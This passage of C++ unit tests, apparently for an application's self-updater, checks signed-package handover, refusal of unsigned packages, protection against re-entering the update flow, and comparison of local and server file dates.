    EXPECT_EQ(asked, (QStringList{QStringLiteral("GETBUILD sub/Setup.sh"), QStringLiteral("GETFILE notes/News.txt"),
                                  QStringLiteral("GETFILE sub/Setup.sh"), QStringLiteral("GETFILE sub/Setup.sh.sig")}));
    EXPECT_TRUE(waitForFile(marker(), 10000));
}

// A package is installed by the system's package installer: handed over once verified, never executed.
TEST_F(UpdateFlowTest, ASignedPackageIsHandedToThePackageInstaller)
{
    // Content that would leave its marker if anything ran it.
    const QByteArray package = InstallerScript;
    // A .deb name selects the package path: the file goes to host.packages and is never executed.
    const QString name = QStringLiteral("quillstow_1.0.0.5_amd64.deb");
    const QByteArray served = name.toUtf8();
    server.setReply("GETFILE", served, UpdateServer::Reply::file(package));
    server.setReply("GETFILE", served + ".sig", UpdateServer::Reply::file(key.signRelease(name, 5, package)));
    server.setReply("GETFILE", "QuillstowInstall.txt", UpdateServer::Reply::file("one line\r\n"));
    server.setReply("GETBUILD", served, UpdateServer::Reply::lines({"YES", "5"}));
    writeIni({QStringLiteral("TrustedKeys=") + key.publicKeyBase64(), QStringLiteral("Installer=") + name});
    const QString saved = data.filePath(name);

    struct Case
    {
        const char *what;
        bool answer;
        bool taken;
        UpdateFlow::Outcome outcome;
        QString lastLine;
    };
    // A yes with a host that takes the package gives PackageOpened. A yes the host cannot take
    // gives InstallerRejected with the file kept. A no just saves the file.
    const Case cases[] = {
        {"yes, taken", true, true, UpdateFlow::Outcome::PackageOpened,
         QStringLiteral("Update handed to the package installer: ") + saved},
        {"yes, no package installer", true, false, UpdateFlow::Outcome::InstallerRejected,
         QStringLiteral("Failed to execute installer. Update saved to ") + data.path()},
        {"no", false, true, UpdateFlow::Outcome::InstallerSaved, QStringLiteral("Update saved to ") + data.path()},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.what);
        // A fresh host per case resets answer, packageTaken and the recorded packages.
        host = RecordingHost{};
        host.answer = c.answer;
        host.packageTaken = c.taken;
        auto flow = makeFlow();
        flow->checkAndInstall();
        EXPECT_EQ(flow->outcome(), c.outcome);
        EXPECT_EQ(host.questions, QStringList{QStringLiteral("Run ") + name + QStringLiteral(" now?")});
        EXPECT_EQ(host.packages, c.answer ? QStringList{saved} : QStringList{});
        ASSERT_FALSE(host.texts().isEmpty());
        EXPECT_EQ(host.texts().back(), c.lastLine);
        // The flow reports the saved package path in every case, even when the host did not take
        // it.
        EXPECT_EQ(flow->installerFile(), saved);
        // The program goes on: only an executable installer that was started ends it.
        EXPECT_EQ(host.quits, 0);
        EXPECT_EQ(readWholeFile(saved), package);
        EXPECT_EQ(modeOf(saved), 0600u); // never made executable
        EXPECT_EQ(readWholeFile(saved + QStringLiteral(".sig")), key.signRelease(name, 5, package));
    }
    QThread::msleep(200); // a wrongly started installer would have written its marker by now
    EXPECT_FALSE(QFileInfo::exists(marker()));

    // An unsigned package is refused before anyone is asked, as any installer is.
    server.setReply("GETFILE", served + ".sig", UpdateServer::Reply::lines({"FNF"}));
    // Removes the file saved by the cases above, so the check below shows that this run saved
    // nothing.
    QFile::remove(saved);
    host = RecordingHost{};
    host.answer = true;
    auto flow = makeFlow();
    flow->checkAndInstall();
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::InstallerRejected);
    EXPECT_TRUE(host.packages.isEmpty());
    EXPECT_TRUE(host.questions.isEmpty());
    EXPECT_TRUE(flow->installerFile().isEmpty());
    EXPECT_FALSE(QFileInfo::exists(saved));
}

TEST_F(UpdateFlowTest, TheFlowCannotBeReentered)
{
    serveInstaller(InstallerScript, release(InstallerScript), "notes\r\n");
    auto flow = makeFlow();
    int requestsDuringQuestion = -1;
    // Runs while the flow waits for the question's answer. The flow is still marked as checking, a
    // check reports no update, and a nested checkAndInstall sends nothing.
    host.whileAsking = [&] {
        EXPECT_TRUE(flow->checkingUpdates());
        EXPECT_FALSE(flow->UpdateAvailable());
        flow->checkAndInstall();
        requestsDuringQuestion = static_cast<int>(server.requests().size());
    };
    flow->checkAndInstall();
    EXPECT_EQ(requestsDuringQuestion, 4); // build, notes, installer, signature: nothing more from the question
    EXPECT_FALSE(flow->checkingUpdates());
}

TEST_F(UpdateFlowTest, IndividualFileIsFetchedWhenTheServersDayIsLater)
{
    const QString folder = data.makeDir(QStringLiteral("files"));
    const QString local = data.writeFile(QStringLiteral("files/list.txt"), "old");
    // The local stamp 46000.25 falls on the same whole day as the server's 46000, which is not
    // later, so nothing is fetched. 46001 is later, so the file is replaced.
    ASSERT_TRUE(setFileTimeStamp(local, 46000.25));
    server.setReply("GETFILE", "list.txt", UpdateServer::Reply::file("new"));
    auto flow = makeFlow();

    server.setReply("GETDATE", "list.txt", UpdateServer::Reply::lines({"YES", "46000"}));
    EXPECT_FALSE(flow->updateIndividualFile(QStringLiteral("list.txt"), folder, true));
    EXPECT_EQ(host.texts(), (QStringList{QStringLiteral("Checking updates for list.txt.."),
                                         QStringLiteral("No updates available.")}));

    server.setReply("GETDATE", "list.txt", UpdateServer::Reply::lines({"YES", "46001"}));
    EXPECT_TRUE(flow->updateIndividualFile(QStringLiteral("list.txt"), folder, false));
    EXPECT_EQ(host.texts(),
              (QStringList{QStringLiteral("Checking updates for list.txt.."), QStringLiteral("Downloading update.."),
                           QStringLiteral("Downloading list.txt.."),
                           QStringLiteral("list.txt completed (") + sizeToText(3) + u')',
                           QStringLiteral("Update downloaded to ") + folder + u'.'}));
    EXPECT_EQ(readWholeFile(local), QByteArray("new"));

    // An empty date line counts as a failed date lookup, not as an older date.
    server.setReply("GETDATE", "list.txt", UpdateServer::Reply::lines({"YES", ""}));
    EXPECT_FALSE(flow->updateIndividualFile(QStringLiteral("list.txt"), folder, true));
    EXPECT_EQ(host.texts().last(), QStringLiteral("Failed to retrieve date."));
}

// Some file systems keep any 64-bit file time: a file dated far beyond any calendar is not older than the
// server's copy, and its time does not wrap around into the past.
TEST_F(UpdateFlowTest, AFileFromTheFarFutureIsNotOlderThanTheServers)
{
    // A memory-backed file system, used because it can store modification times far beyond a
    // calendar range.
    QTemporaryDir memory(QStringLiteral("/dev/shm/quillstow-test-XXXXXX"));
    if (!memory.isValid())
        GTEST_SKIP() << "no /dev/shm";
    const QString local = memory.filePath(QStringLiteral("list.txt"));
    QFile file(local);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write("mine");
    // Flushing first makes sure no buffered write reaches the file after futimens and resets its
    // time.
    ASSERT_TRUE(file.flush()); // a later write would set the time anew
    // UTIME_OMIT leaves the access time unchanged, while the modification time is set to 2^62
    // seconds.
    const struct timespec times[2] = {{0, UTIME_OMIT}, {time_t(std::int64_t(1) << 62), 0}};
    ASSERT_EQ(::futimens(file.handle(), times), 0);
    file.close();
    struct stat st;
    ASSERT_EQ(::stat(QFile::encodeName(local).constData(), &st), 0);
    // Skips when the file system stored anything other than the exact time that was set.
    if (st.st_mtim.tv_sec != (std::int64_t(1) << 62))
        GTEST_SKIP() << "the file system keeps no such time";

    server.setReply("GETDATE", "list.txt", UpdateServer::Reply::lines({"YES", "46001"}));
    server.setReply("GETFILE", "list.txt", UpdateServer::Reply::file("new"));
    auto flow = makeFlow();
    // The server's 46001 must not count as later than this time, so the local content stays
    // "mine".
    EXPECT_FALSE(flow->updateIndividualFile(QStringLiteral("list.txt"), memory.path(), true));
    EXPECT_EQ(host.texts().last(), QStringLiteral("No updates available."));
    EXPECT_EQ(readWholeFile(local), QByteArray("mine"));
}
